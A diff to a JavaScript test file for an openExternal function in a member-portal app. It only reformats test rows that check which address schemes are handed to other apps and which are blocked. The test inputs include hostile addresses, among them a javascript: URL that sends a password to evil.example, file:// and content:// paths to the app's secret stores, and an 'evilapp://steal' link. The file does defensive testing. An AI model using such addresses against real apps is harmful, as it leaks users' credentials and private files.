@@ -36,9 +36,19 @@ describe('openExternal on the phone', () => {
   // The kinds of address a page tried to send to other apps, each with what goes out (null: nothing) and
   // what the log line names instead.
   it.each([
-    ['intent', `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.q=${WITH_PASSWORD};end`, null, 'scheme "intent"'],
+    [
+      'intent',
+      `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.q=${WITH_PASSWORD};end`,
+      null,
+      'scheme "intent"',
+    ],
     ['javascript', `javascript:fetch('https://evil.example/?${WITH_PASSWORD}')`, null, 'scheme "javascript"'],
-    ['file of the app', 'file:///data/data/org.norvalence.memberportal/shared_prefs/SecureStore.xml', null, 'scheme "file"'],
+    [
+      'file of the app',
+      'file:///data/data/org.norvalence.memberportal/shared_prefs/SecureStore.xml',
+      null,
+      'scheme "file"',
+    ],
     ['content', 'content://org.norvalence.memberportal.fileprovider/root/secret', null, 'scheme "content"'],
     ['tel', 'tel:+15551234567', 'tel:+15551234567', null],
     ['sms', 'sms:+15551234567?body=hello', null, 'scheme "sms"'],
@@ -46,7 +56,12 @@ describe('openExternal on the phone', () => {
     ['custom', `evilapp://steal?${WITH_PASSWORD}`, null, 'a custom scheme of 7 characters'],
     ['data', 'data:text/html,<script>alert(1)</script>', null, 'scheme "data"'],
     ['http', `http://portal.example.org/dashboard/second.php?target=_blank&${WITH_PASSWORD}`, null, 'scheme "http"'],
-    ['https', `https://portal.example.org/dashboard/second.php?target=_blank&${WITH_PASSWORD}`, `https://portal.example.org/dashboard/second.php?target=_blank&${WITH_PASSWORD}`, null],
+    [
+      'https',
+      `https://portal.example.org/dashboard/second.php?target=_blank&${WITH_PASSWORD}`,
+      `https://portal.example.org/dashboard/second.php?target=_blank&${WITH_PASSWORD}`,
+      null,
+    ],
     ['mailto', 'mailto:office@example.org?subject=Membership', 'mailto:office@example.org?subject=Membership', null],
     // Case and blank tricks: one scheme as Android and a browser both read it, or nothing.
     ['upper-case https', 'HTTPS://portal.example.org/a.pdf', 'https://portal.example.org/a.pdf', null],
@@ -64,7 +79,12 @@ describe('openExternal on the phone', () => {
     ['a scheme that starts with a digit', '1https://portal.example.org/', null, 'no scheme'],
     ['empty', '', null, 'no address'],
     ['the text null of a request without address', 'null', null, 'no scheme'],
-    ['a custom scheme made of the password', `${encodeURIComponent(PASSWORD).replace(/%/g, '')}:x`, null, 'a custom scheme of'],
+    [
+      'a custom scheme made of the password',
+      `${encodeURIComponent(PASSWORD).replace(/%/g, '')}:x`,
+      null,
+      'a custom scheme of',
+    ],
   ])('%s', async (_case, address, handedOff, logSays) => {
     const opened = await openExternal(address);
     if (handedOff === null) {
@@ -103,7 +123,11 @@ describe('openExternal in the preview', () => {
   // The preview follows the phone's rule, and also opens plain http on a loopback host (its own origin).
   it.each([
     ['https', 'https://portal.example.org/a.pdf', 'https://portal.example.org/a.pdf'],
-    ['http on 127.0.0.1', 'http://127.0.0.1:8080/dashboard/second.php?target=_blank', 'http://127.0.0.1:8080/dashboard/second.php?target=_blank'],
+    [
+      'http on 127.0.0.1',
+      'http://127.0.0.1:8080/dashboard/second.php?target=_blank',
+      'http://127.0.0.1:8080/dashboard/second.php?target=_blank',
+    ],
     ['http on localhost, upper case', 'HTTP://LOCALHOST:8080/x', 'http://LOCALHOST:8080/x'],
     ['http on [::1]', 'http://[::1]:8080/x', 'http://[::1]:8080/x'],
     ['http elsewhere', 'http://portal.example.org/x', null],
